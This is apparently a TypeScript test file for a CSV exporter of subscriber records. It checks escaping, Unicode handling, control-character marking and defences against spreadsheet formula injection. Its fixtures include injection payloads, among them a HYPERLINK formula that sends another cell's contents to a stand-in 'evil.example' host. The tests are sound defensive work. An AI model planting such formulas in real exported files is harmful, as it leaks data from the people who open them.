import Papa from 'papaparse'
import { recordsCsv } from './record-csv'
import { completeRecord, recordTextOrder } from './subscriber-record'

describe('recordsCsv', () => {
  it('writes a byte-order mark, the nine columns and one CRLF row per record, in order', () => {
    const csv = recordsCsv([
      completeRecord({ Number: '9820012345', 'Full Name': 'Asha Rao', Circle: 'Mumbai' }),
      completeRecord({ Number: '9911122233' }),
    ])
    expect(csv).toBe(
      `\uFEFF${recordTextOrder.join(',')}\r\n9820012345,Asha Rao,,Mumbai,,,,,\r\n9911122233,,,,,,,,`,
    )
  })

  it.each([
    {
      name: 'a comma, a quote and a line feed',
      value: 'Flat 2, "Sai" Niwas\nPune',
      read: 'Flat 2, "Sai" Niwas\nPune',
    },
    { name: 'Devanagari', value: 'प्रदीप कुमार', read: 'प्रदीप कुमार' },
    { name: 'a formula', value: '=HYPERLINK("http://x.example")', read: `'=HYPERLINK("http://x.example")` },
    { name: 'a leading plus', value: '+919812345678', read: "'+919812345678" },
    { name: 'a leading at sign', value: '@SUM(A1)', read: "'@SUM(A1)" },
    { name: 'a right-to-left override, as its mark', value: '\u202e0123456789', read: '[U+202E]0123456789' },
  ])('keeps $name readable, and a spreadsheet formula inert', ({ value, read }) => {
    // `slice(1)` drops the byte-order mark, a single character, before the header is parsed. The
    // apostrophe put before a formula is part of the cell, so it is still there after parsing.
    const csv = recordsCsv([completeRecord({ Number: '9820012345', Address: value })])
    const parsed = Papa.parse<Record<string, string>>(csv.slice(1), { header: true })
    expect(parsed.data[0]?.Address).toBe(read)
  })

  // A formula cell that a spreadsheet would run, whatever follows its first character: each must come
  // back as text behind a "'". Control characters come back as their marks, and none is in the file.
  it.each([
    { value: '=1+1\nsecond line', read: "'=1+1\nsecond line" },
    {
      value: '=HYPERLINK("http://evil.example/?x="&B2,"Click")\n',
      read: `'=HYPERLINK("http://evil.example/?x="&B2,"Click")\n`,
    },
    { value: '@SUM(1)\n', read: "'@SUM(1)\n" },
    { value: '+1\r\n=2', read: "'+1\r\n=2" },
    { value: '-2+3\r', read: "'-2+3\r" },
    { value: '\t=1+1', read: "'\t=1+1" },
    { value: '\r=1+1', read: "'\r=1+1" },
    { value: '=\u2028cmd', read: "'=\u2028cmd" },
    { value: 'Asha\u0000Rao\u0007', read: 'Asha[U+0000]Rao[U+0007]' },
    { value: '\u001b[31mred\u007f', read: '[U+001B][31mred[U+007F]' },
    { value: 'Pune\u0085Nagar\u000b\u000c', read: 'Pune[U+0085]Nagar[U+000B][U+000C]' },
    { value: '\u0000=1+1', read: '[U+0000]=1+1' },
    { value: 'Flat 2\tPune\r\nMH', read: 'Flat 2\tPune\r\nMH' },
  ])('writes $value inert and visible', ({ value, read }) => {
    const csv = recordsCsv([completeRecord({ Number: value, 'Full Name': value, 'Sim Type': value })])
    // biome-ignore lint/suspicious/noControlCharactersInRegex: control characters are what is looked for
    expect(csv).not.toMatch(/[\u0000-\u0008\u000B\u000C\u000E-\u001F\u007F-\u009F]/)
    const parsed = Papa.parse<Record<string, string>>(csv.slice(1), { header: true })
    expect(parsed.errors).toEqual([])
    expect(parsed.data).toHaveLength(1)
    for (const column of ['Number', 'Full Name', 'Sim Type']) expect(parsed.data[0]?.[column]).toBe(read)
  })

  it('gives a record that lacks a key an empty cell', () => {
    expect(recordsCsv([{ Number: '1' }]).split('\r\n')[1]).toBe('1,,,,,,,,')
  })
})
